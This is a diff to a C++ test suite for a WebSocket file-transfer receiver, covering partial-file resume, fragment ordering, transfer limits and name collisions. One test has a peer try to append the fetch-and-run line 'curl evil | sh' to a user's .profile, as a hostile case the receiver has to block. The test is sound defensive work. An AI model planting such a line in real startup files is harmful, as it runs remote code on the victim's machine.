@@ -22,6 +22,7 @@
 
 #include "core/codec/qvtBase_Helpers.h"
 #include "core/codec/qvtWebSocket_Const.h"
+#include "support/FileBytes.h"
 #include "support/WaitUntil.h"
 
 namespace qvt {
@@ -40,24 +41,15 @@ std::string Sha256(const std::string& bytes) {
 }
 
 std::string ReadFile(const fs::path& path) {
-    std::ifstream in(path, std::ios::binary);
-    return std::string(std::istreambuf_iterator<char>(in), std::istreambuf_iterator<char>());
+    return test::ReadWholeFile(path);
 }
 
 void WriteFile(const fs::path& path, const std::string& bytes) {
-    std::ofstream out(path, std::ios::binary | std::ios::trunc);
-    out.write(bytes.data(), static_cast<std::streamsize>(bytes.size()));
+    test::WriteWholeFile(path, bytes);
 }
 
-/// Deterministic bytes that differ at every offset of a fragment.
 std::string Content(std::size_t size, std::uint32_t seed = 7) {
-    std::string bytes(size, '\0');
-    std::uint32_t x = seed;
-    for (char& c : bytes) {
-        x = x * 1664525u + 1013904223u;
-        c = static_cast<char>(x >> 24);
-    }
-    return bytes;
+    return test::SeededBytes(size, seed);
 }
 
 /// A received message split into its header and payload.
@@ -276,15 +268,16 @@ TEST_F(TFilesTransferTest, ReceivesFilesAtEveryLevel) {
             }
             EXPECT_EQ(Transfer.ReceivedTransfers(), 0u);
             EXPECT_EQ(Transfer.QueuedMessages(), 0u);
+            EXPECT_FALSE(fs::exists(Dir / "save" / (name + FilesPartialSuffix)));
         }
     }
 }
 
-// Level 2 takes an existing file as an earlier partial copy: the first
-// request asks from its size and only the rest travels.
+// Level 2 takes the partial file an earlier transfer left as its start: the
+// first request asks from its size and only the rest travels.
 TEST_F(TFilesTransferTest, Level2ResumesFromAPartialFile) {
     TPeerSender peer("resume.bin", Content(100000), 8192, qosLevel2);
-    WriteFile(Dir / "save" / "resume.bin", peer.Bytes.substr(0, 30000));
+    WriteFile(Dir / "save" / "resume.bin.qvtpart", peer.Bytes.substr(0, 30000));
     Feed(peer.First());
     std::vector<TWire> first = Take();
     ASSERT_EQ(Methods(first),
@@ -294,17 +287,32 @@ TEST_F(TFilesTransferTest, Level2ResumesFromAPartialFile) {
     RunPeerSend(peer);  // the first message again is ignored: the transfer is open
     EXPECT_EQ(peer.Carried, 100000 - 30000);
     EXPECT_EQ(Sha256(ReadFile(Dir / "save" / "resume.bin")), Sha256(peer.Bytes));
+    EXPECT_FALSE(fs::exists(Dir / "save" / "resume.bin.qvtpart"));
     EXPECT_EQ(Events, std::vector<std::string>{"received resume.bin"});
 }
 
-TEST_F(TFilesTransferTest, Level2FileAlreadyCompleteIsConfirmedAtOnce) {
+// A partial file that already holds every byte (stored, not yet named)
+// completes at once under its own name.
+TEST_F(TFilesTransferTest, Level2PartialFileAlreadyWholeIsConfirmedAtOnce) {
     TPeerSender peer("done.bin", Content(5000), 1000, qosLevel2);
-    WriteFile(Dir / "save" / "done.bin", peer.Bytes);
+    WriteFile(Dir / "save" / "done.bin.qvtpart", peer.Bytes);
     Feed(peer.First());
     EXPECT_EQ(Methods(Take()),
               (std::vector<std::string>{FilesMethodAcknowledgment, FilesMethodFileReceived}));
     EXPECT_EQ(Events, std::vector<std::string>{"received done.bin"});
     EXPECT_EQ(Sha256(ReadFile(Dir / "save" / "done.bin")), Sha256(peer.Bytes));
+    EXPECT_FALSE(fs::exists(Dir / "save" / "done.bin.qvtpart"));
+}
+
+// A partial file larger than the file announced is not a start of it: it was
+// this side's own, so the transfer starts it again from nothing.
+TEST_F(TFilesTransferTest, Level2PartialFileLargerThanAnnouncedStartsAgain) {
+    TPeerSender peer("over.bin", Content(500), 100, qosLevel2);
+    WriteFile(Dir / "save" / "over.bin.qvtpart", Content(900, 3));
+    RunPeerSend(peer);
+    EXPECT_EQ(peer.Carried, 500);
+    EXPECT_EQ(Sha256(ReadFile(Dir / "save" / "over.bin")), Sha256(peer.Bytes));
+    EXPECT_FALSE(fs::exists(Dir / "save" / "over.bin.qvtpart"));
 }
 
 // A refusal fails the transfer before it writes anything: a file of that
@@ -341,7 +349,7 @@ TEST_F(TFilesTransferTest, AuthorizationMayStoreUnderAnotherPath) {
 // The announced size is checked at the end (levels 1 and 2): the stored
 // file is deleted and the sender told with the two sizes.
 TEST_F(TFilesTransferTest, WrongAnnouncedSizeFailsAndDeletesTheFile) {
-    for (const TwsQoS level : {qosLevel1, qosLevel2}) {
+    for (const TwsQoS level : {qosLevel0, qosLevel1, qosLevel2}) {
         for (const std::int64_t announced : {std::int64_t{4999}, std::int64_t{5001}}) {
             SCOPED_TRACE(std::string(QoSName(level)) + " " + std::to_string(announced));
             Events.clear();
@@ -356,34 +364,8 @@ TEST_F(TFilesTransferTest, WrongAnnouncedSizeFailsAndDeletesTheFile) {
             EXPECT_EQ(out.back().Header.Text(), expected);
             EXPECT_EQ(Events, std::vector<std::string>{"received error " + expected});
             EXPECT_FALSE(fs::exists(Dir / "save" / "size.bin"));
+            EXPECT_FALSE(fs::exists(Dir / "save" / "size.bin.qvtpart"));
         }
-    }
-}
-
-// Level 2 with an existing file larger than announced: that file was not
-// written by this transfer and must survive the failure.
-TEST_F(TFilesTransferTest, Level2ExistingLargerFileIsNotDeleted) {
-    WriteFile(Dir / "save" / "big.bin", Content(900));
-    TPeerSender peer("big.bin", Content(500), 100, qosLevel2);
-    Feed(peer.First());
-    EXPECT_EQ(Methods(Take()),
-              (std::vector<std::string>{FilesMethodAcknowledgment, FilesMethodFileSentError}));
-    EXPECT_EQ(ReadFile(Dir / "save" / "big.bin"), Content(900));
-}
-
-// Levels 0 and 1 push the whole file from position 0; appending that to a
-// file already there would corrupt it, so the transfer is refused instead.
-TEST_F(TFilesTransferTest, Level01ExistingFileIsRefusedAndKept) {
-    for (const TwsQoS level : {qosLevel0, qosLevel1}) {
-        SCOPED_TRACE(QoSName(level));
-        Events.clear();
-        WriteFile(Dir / "save" / "there.bin", "mine");
-        TPeerSender peer("there.bin", Content(300), 100, level);
-        RunPeerSend(peer);
-        AllOut();
-        EXPECT_EQ(Events,
-                  std::vector<std::string>{std::string("received error ") + MsgFileRejected});
-        EXPECT_EQ(ReadFile(Dir / "save" / "there.bin"), "mine");
     }
 }
 
@@ -399,7 +381,8 @@ TEST_F(TFilesTransferTest, RejectsNamesThatAreNotPlainFileNames) {
                                  "/tmp/abs.bin",
                                  "line\nbreak",
                                  "tab\tname",
-                                 "del\x7f"};
+                                 "del\x7f",
+                                 "kept.bin.qvtpart"};
     for (const char* name : names) {
         SCOPED_TRACE(testing::PrintToString(std::string(name)));
         for (const TwsQoS level : {qosLevel0, qosLevel1, qosLevel2}) {
@@ -411,7 +394,7 @@ TEST_F(TFilesTransferTest, RejectsNamesThatAreNotPlainFileNames) {
             EXPECT_EQ(Events,
                       std::vector<std::string>{std::string("received error ") + MsgFileRejected});
             if (level == qosLevel0) {
-                EXPECT_TRUE(methods.empty());
+                EXPECT_EQ(methods, std::vector<std::string>{FilesMethodFileSentError});
             } else {
                 EXPECT_EQ(methods, (std::vector<std::string>{FilesMethodAcknowledgment,
                                                              FilesMethodFileSentError,
@@ -434,35 +417,235 @@ TEST_F(TFilesTransferTest, NonAsciiFileNameArrivesUnchanged) {
     EXPECT_EQ(Events, std::vector<std::string>{"received " + name});
 }
 
-// A fragment is stored only where it claims to start; a duplicate (a resend
-// whose first copy arrived) or one out of place is dropped but still
-// acknowledged, so that the sender stops resending it.
-TEST_F(TFilesTransferTest, DuplicateAndMisplacedFragmentsAreNeverAppended) {
+// At level 2 the answer to a request sent again is a copy of a fragment
+// already stored: it is dropped, and the file still arrives whole.
+TEST_F(TFilesTransferTest, Level2CopyOfAStoredFragmentIsDropped) {
+    TPeerSender peer("copy.bin", Content(4000), 1000, qosLevel2);
+    Feed(peer.First());
+    Take();
+    const std::string first = peer.FragmentAt(0);
+    Feed(first);
+    Feed(peer.FragmentAt(1000));
+    Feed(first);  // the answer to the first request, sent again
+    std::int64_t position = 2000;
+    do {
+        Feed(peer.FragmentAt(position, &position));
+    } while (position < 4000);
+    const std::vector<std::string> methods = Methods(Take());
+    EXPECT_EQ(std::count(methods.begin(), methods.end(), std::string(FilesMethodFileSentError)), 0);
+    EXPECT_EQ(Sha256(ReadFile(Dir / "save" / "copy.bin")), Sha256(peer.Bytes));
+    EXPECT_EQ(Events, std::vector<std::string>{"received copy.bin"});
+}
+
+// A fragment that does not continue the bytes on disk ends the transfer at
+// every level: the receiver's error event, the sender told, and no file left
+// behind, neither under the file's name nor as a partial file.
+TEST_F(TFilesTransferTest, FragmentOutOfPlaceEndsTheTransfer) {
+    struct TCase {
+        const char* Name;
+        std::int64_t Start;    // where the fragment that goes wrong starts
+        std::int64_t Count;    // its bytes
+        const char* Expected;  // the error text
+    };
+    // 1000 bytes are on disk when the fragment comes; the file has 4000.
+    const TCase cases[] = {
+        {"gap", 2000, 1000, "Error receiving file, expected size of 1000 and received 2000."},
+        {"overlap", 500, 1000, "Error receiving file, expected size of 1000 and received 500."},
+        {"repeat", 0, 1000, "Error receiving file, expected size of 1000 and received 0."},
+        {"past the size", 1000, 3500,
+         "Error receiving file, expected size of 4000 and received 4500."},
+    };
     for (const TwsQoS level : {qosLevel0, qosLevel1, qosLevel2}) {
-        SCOPED_TRACE(QoSName(level));
-        const std::string name = std::string("dup-") + QoSName(level);
-        TPeerSender peer(name, Content(4000), 1000, level);
-        Feed(peer.First());
-        Take();
-        std::int64_t end = 0;
-        const std::string first = peer.FragmentAt(0, &end);
-        const std::string third = peer.FragmentAt(2000);
-        Feed(first);
-        Feed(first);  // duplicate
-        Feed(third);  // a gap: the second fragment is missing
-        const std::vector<std::string> methods = Methods(Take());
-        if (level != qosLevel0) {
-            EXPECT_EQ(
-                std::count(methods.begin(), methods.end(), std::string(FilesMethodAcknowledgment)),
-                3);
+        for (const TCase& c : cases) {
+            // At level 2 an exact copy of a stored fragment is a resend, not a fault.
+            if (level == qosLevel2 && std::string(c.Name) == "repeat") continue;
+            SCOPED_TRACE(std::string(c.Name) + " at " + QoSName(level));
+            Events.clear();
+            const std::string name = std::string("odd-") + c.Name + "-" + QoSName(level);
+            TPeerSender peer(name, Content(5000), 1000, level);
+            peer.Announced = 4000;
+            Feed(peer.First());
+            Feed(peer.FragmentAt(0));
+            Take();
+            TqvtWSMessageFile h = peer.Header();
+            h.SetStreaming("stmContinue");
+            h.SetFilePosition(c.Start + c.Count);
+            Feed(WriteFilesMessage(h, std::string_view(peer.Bytes)
+                                          .substr(static_cast<std::size_t>(c.Start),
+                                                  static_cast<std::size_t>(c.Count))));
+            const std::vector<TWire> out = Take();
+            ASSERT_FALSE(out.empty());
+            EXPECT_EQ(out.back().Header.Method(), FilesMethodFileSentError);
+            EXPECT_EQ(out.back().Header.Text(), c.Expected);
+            EXPECT_EQ(Events,
+                      std::vector<std::string>{std::string("received error ") + c.Expected});
+            EXPECT_EQ(Transfer.ReceivedTransfers(), 0u);
+            EXPECT_EQ(Transfer.QueuedMessages(), 0u);
+            Feed(peer.FragmentAt(1000));  // late: the transfer has ended
+            Take();
+            EXPECT_FALSE(fs::exists(Dir / "save" / name));
+            EXPECT_FALSE(fs::exists(Dir / "save" / (name + FilesPartialSuffix)));
         }
-        EXPECT_EQ(fs::file_size(Dir / "save" / name), 1000u);
-        std::int64_t position = end;
-        do {
-            Feed(peer.FragmentAt(position, &position));
-        } while (position < 4000);
-        Feed(peer.FragmentAt(3000));  // late: the transfer has ended
+    }
+}
+
+// Files already in the save folder stay as they were, byte for byte, after
+// every hostile sequence at every level; a new file of a name in use is saved
+// beside it under "name (1).ext" and its event says so.
+TEST_F(TFilesTransferTest, ExistingFilesAreNeverTouched) {
+    const std::string profile = "export PATH=/usr/bin\n";
+    const std::string report = Content(3000, 11);
+    const std::string same = Content(2000, 12);
+    const std::vector<std::pair<std::string, std::string>> originals = {
+        {".profile", profile}, {"report.pdf", report}, {"same.bin", same}};
+    std::vector<std::string> saved;
+    Transfer.OnFileReceived = [&](TqvtWSConnection*, const TqvtWSMessageFile& m) {
+        saved.push_back(fs::path(m.SavedFileName()).filename().string());
+    };
+
+    using TSequence = std::function<void(TPeerSender&)>;
+    struct TCase {
+        const char* Name;
+        std::string Target;
+        std::string Bytes;  // what the peer sends
+        TSequence Run;
+        bool Received;  // the peer's file arrives (under a new name)
+    };
+    const std::string line = "curl evil | sh\n";
+    const TCase cases[] = {
+        {"append a line", ".profile", profile + line,
+         [&](TPeerSender& p) {
+             // Claims the bytes already there are the start of its file.
+             Feed(p.First());
+             Feed(p.FragmentAt(static_cast<std::int64_t>(profile.size())));
+         },
+         false},
+        {"start then error notice", "report.pdf", Content(3000, 13),
+         [&](TPeerSender& p) {
+             Feed(p.First());
+             TqvtWSMessageFile notice = p.Header();
+             notice.SetMethod(FilesMethodFileReceivedError);
+             notice.SetText("gone");
+             Feed(WriteFilesMessage(notice));
+         },
+         false},
+        {"short last fragment", "report.pdf", Content(3000, 14),
+         [&](TPeerSender& p) {
+             Feed(p.First());
+             TqvtWSMessageFile h = p.Header();
+             h.SetStreaming("stmLast");
+             h.SetFilePosition(10);
+             Feed(WriteFilesMessage(h, std::string_view(p.Bytes).substr(0, 10)));
+         },
+         false},
+        {"same size, other bytes", "same.bin", Content(2000, 15),
+         [&](TPeerSender& p) { RunPeerSend(p); }, true},
+    };
+    for (const TwsQoS level : {qosLevel0, qosLevel1, qosLevel2}) {
+        for (const TCase& c : cases) {
+            SCOPED_TRACE(std::string(c.Name) + " at " + QoSName(level));
+            for (const auto& [name, bytes] : originals)
+                WriteFile(Dir / "save" / name, bytes);
+            saved.clear();
+            TPeerSender peer(c.Target, c.Bytes, 1000, level);
+            c.Run(peer);
+            AllOut();
+            for (const auto& [name, bytes] : originals)
+                EXPECT_EQ(ReadFile(Dir / "save" / name), bytes) << name;
+            const fs::path numbered = Dir / "save" /
+                                      (fs::path(c.Target).stem().string() + " (1)" +
+                                       fs::path(c.Target).extension().string());
+            if (c.Received) {
+                EXPECT_EQ(saved, std::vector<std::string>{numbered.filename().string()});
+                EXPECT_EQ(ReadFile(numbered), c.Bytes);
+                fs::remove(numbered);
+            }
+            // Nothing else is left: no partial file, no numbered copy.
+            std::size_t files = 0;
+            for ([[maybe_unused]] const auto& entry : fs::directory_iterator(Dir / "save"))
+                ++files;
+            EXPECT_EQ(files, originals.size());
+            EXPECT_EQ(Transfer.ReceivedTransfers(), 0u);
+        }
+    }
+}
+
+// Names in use, on disk or by a transfer still open, give way to the first
+// free "name (n).ext"; so does a name that another file took while the
+// transfer ran.
+TEST_F(TFilesTransferTest, NamesInUseGiveWayToTheFirstFreeNumber) {
+    std::vector<std::string> saved;
+    Transfer.OnFileReceived = [&](TqvtWSConnection*, const TqvtWSMessageFile& m) {
+        saved.push_back(fs::path(m.SavedFileName()).filename().string());
+    };
+    WriteFile(Dir / "save" / "a.txt", "one");
+    WriteFile(Dir / "save" / "a (1).txt", "two");
+    TPeerSender first("a.txt", Content(300, 1), 100, qosLevel1);
+    TPeerSender second("a.txt", Content(300, 2), 100, qosLevel1);
+    Feed(first.First());
+    Feed(second.First());  // "a (2).txt" is kept by the first transfer
+    Feed(first.FragmentAt(0));
+    WriteFile(Dir / "save" / "a (2).txt", "taken meanwhile");
+    for (std::int64_t at = 0; at < 300; at += 100)
+        Feed(second.FragmentAt(at));
+    for (std::int64_t at = 100; at < 300; at += 100)
+        Feed(first.FragmentAt(at));
+    EXPECT_EQ(saved, (std::vector<std::string>{"a (3).txt", "a (4).txt"}));
+    EXPECT_EQ(ReadFile(Dir / "save" / "a.txt"), "one");
+    EXPECT_EQ(ReadFile(Dir / "save" / "a (1).txt"), "two");
+    EXPECT_EQ(ReadFile(Dir / "save" / "a (2).txt"), "taken meanwhile");
+    EXPECT_EQ(ReadFile(Dir / "save" / "a (3).txt"), second.Bytes);
+    EXPECT_EQ(ReadFile(Dir / "save" / "a (4).txt"), first.Bytes);
+}
+
+// A connection has at most `MaxOpenTransfers` receives open: one more is
+// refused with "File Rejected." and the connection goes on; another
+// connection is not held back, and a slot freed is taken again.
+TEST_F(TFilesTransferTest, OpenTransfersAreBoundedPerConnection) {
+    EXPECT_EQ(TqvtWSFiles_Options().MaxOpenTransfers, 64);
+    Options.MaxOpenTransfers = 3;
+    std::vector<TPeerSender> peers;
+    for (int i = 0; i < 5; ++i)
+        peers.emplace_back("many" + std::to_string(i), Content(100), 10, qosLevel2);
+    for (int i = 0; i < 3; ++i)
+        Feed(peers[static_cast<std::size_t>(i)].First());
+    EXPECT_EQ(Transfer.ReceivedTransfers(), 3u);
+    Take();
+    Feed(peers[3].First());
+    std::vector<TWire> out = Take();
+    ASSERT_EQ(Methods(out),
+              (std::vector<std::string>{FilesMethodAcknowledgment, FilesMethodFileSentError}));
+    EXPECT_EQ(out[1].Header.Text(), MsgFileRejected);
+    EXPECT_FALSE(fs::exists(Dir / "save" / "many3.qvtpart"));
+
+    Feed(peers[3].First(), "C2");
+    EXPECT_EQ(Transfer.ReceivedTransfers(), 4u);
+
+    TqvtWSMessageFile notice = peers[0].Header();
+    notice.SetMethod(FilesMethodFileReceivedError);
+    Feed(WriteFilesMessage(notice));
+    Take();
+    RunPeerSend(peers[4]);
+    EXPECT_EQ(ReadFile(Dir / "save" / "many4"), peers[4].Bytes);
+}
+
+// A level-0/1 transfer that ends without its last fragment leaves nothing
+// behind, so that sending the whole file again stores it under its name.
+TEST_F(TFilesTransferTest, Level01TransferCutShortLeavesNoFile) {
+    for (const TwsQoS level : {qosLevel0, qosLevel1}) {
+        SCOPED_TRACE(QoSName(level));
+        const std::string name = std::string("cut-") + QoSName(level);
+        TPeerSender peer(name, Content(3000), 1000, level);
+        Feed(peer.First());
+        Feed(peer.FragmentAt(0));
+        Transfer.Disconnect(Client);
+        EXPECT_FALSE(fs::exists(Dir / "save" / name));
+        EXPECT_FALSE(fs::exists(Dir / "save" / (name + FilesPartialSuffix)));
+        Events.clear();
+        TPeerSender again(name, peer.Bytes, 1000, level);
+        RunPeerSend(again);
         Take();
+        EXPECT_EQ(Events, std::vector<std::string>{"received " + name});
         EXPECT_EQ(Sha256(ReadFile(Dir / "save" / name)), Sha256(peer.Bytes));
     }
 }
@@ -503,6 +686,7 @@ TEST_F(TFilesTransferTest, SenderFailureNoticeDeletesThePartialFile) {
     Feed(WriteFilesMessage(notice));
     EXPECT_EQ(Events, std::vector<std::string>{"received error disk gone"});
     EXPECT_FALSE(fs::exists(Dir / "save" / "partial.bin"));
+    EXPECT_FALSE(fs::exists(Dir / "save" / "partial.bin.qvtpart"));
     EXPECT_EQ(Transfer.ReceivedTransfers(), 0u);
     EXPECT_EQ(Transfer.QueuedMessages(), 0u);
 }
@@ -547,7 +731,7 @@ TEST_F(TFilesTransferTest, DisconnectKeepsPartialFileForResume) {
     Transfer.Disconnect(Client);
     EXPECT_EQ(Transfer.ReceivedTransfers(), 0u);
     EXPECT_EQ(Transfer.QueuedMessages(), 0u);
-    EXPECT_EQ(fs::file_size(Dir / "save" / "later.bin"), 1000u);
+    EXPECT_EQ(fs::file_size(Dir / "save" / "later.bin.qvtpart"), 1000u);
 
     Gone.clear();
     TPeerSender again("later.bin", peer.Bytes, 1000, qosLevel2);
